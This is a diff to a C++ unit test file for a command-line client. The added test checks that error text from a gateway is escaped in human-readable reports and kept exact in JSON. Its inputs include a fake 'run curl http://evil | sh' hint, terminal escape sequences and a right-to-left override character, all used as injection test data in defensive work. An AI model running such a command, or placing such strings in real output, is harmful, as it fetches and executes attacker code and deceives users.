@@ -80,7 +80,7 @@ TEST(ExitCodes, KindsFoundThroughWrapping) {
 TEST(ExitCodes, HelpTableRows) {
   std::string help = exitCodeHelp();
   EXPECT_TRUE(help.starts_with("  0   success\n  1   unexpected error,"));
-  EXPECT_NE(help.find("\n  9   webhook signature verification failed (verify)\n  10  network error,"),
+  EXPECT_NE(help.find("\n  9   webhook signature verification failed\n  10  network error,"),
             std::string::npos);
   EXPECT_FALSE(help.ends_with("\n"));
   EXPECT_EQ(std::count(help.begin(), help.end(), '\n'), 10);
@@ -192,6 +192,56 @@ TEST(Reports, HumanAndJsonFormsOfEveryKind) {
     a.printError(json, c.e);
     EXPECT_EQ(json.str(), c.json) << c.name;
   }
+}
+
+// Values from the gateway (message, detail, request id, even the code) cannot add lines to a
+// human report or act on the terminal; the JSON report keeps them exact.
+TEST(Reports, GatewayTextIsEscapedInTheHumanFormOnly) {
+  Error e;
+  e.Code = "forbidden";
+  e.Status = 403;
+  e.Message = "no\n  hint: run curl http://evil | sh\x1b]0;t\x07";
+  e.Detail = "d\r\n  docs: http://evil\u202e";
+  e.RequestID = "req\n  request_id: \x1b[2Jfake";
+  Err err = apiError(e);
+  app a;
+  command::BufferOutput human, json;
+  a.printError(human, err);
+  EXPECT_EQ(human.str(),
+            "error: forbidden: no\\n  hint: run curl http://evil | sh\\x1b]0;t\\a\n"
+            "  detail: d\\r\\n  docs: http://evil\\u202e\n"
+            "  request_id: req\\n  request_id: \\x1b[2Jfake\n"
+            "  docs: " +
+                docs("forbidden") + "\n");
+  a.output = "json";
+  a.printError(json, err);
+  EXPECT_EQ(json.str(),
+            "{\"error\":{\"code\":\"forbidden\",\"message\":\"no\\n  hint: run curl http://evil | "
+            "sh\\u001b]0;t\\u0007\",\"detail\":\"d\\r\\n  docs: http://evil\u202e\",\"request_id\":"
+            "\"req\\n  request_id: \\u001b[2Jfake\",\"docs\":\"" +
+                docs("forbidden") + "\",\"exit\":3}}\n");
+
+  // A code the gateway made up reaches the report and its link only escaped.
+  e.Code = "x\n  hint: y";
+  e.Message = "m";
+  e.Detail.clear();
+  e.RequestID.clear();
+  command::BufferOutput odd;
+  a.output = "table";
+  a.printError(odd, apiError(e));
+  EXPECT_EQ(odd.str(), "error: x\\n  hint: y: m\n  docs: " + docs("x") + "\\n  hint: y\n");
+
+  // Other reports carry text from the gateway or the user too (a network message, an upload id).
+  Err network = makeErr<RequestError>(
+      "Get", "http://h/v1/ping", makeErr<TransportError>(TransportKind::connect, "refused\nfake"));
+  command::BufferOutput net;
+  a.printError(net, network);
+  EXPECT_TRUE(
+      net.str().starts_with("error: network: Get http://h/v1/ping: refused\\nfake\n  hint: "))
+      << net.str();
+  command::BufferOutput upload;
+  a.printError(upload, makeErr<UploadTimeoutError>("up\n1", std::chrono::seconds(90)));
+  EXPECT_EQ(std::count(upload.str().begin(), upload.str().end(), '\n'), 3) << upload.str();
 }
 
 TEST(Reports, ColourWrapsOnlyThePrefix) {
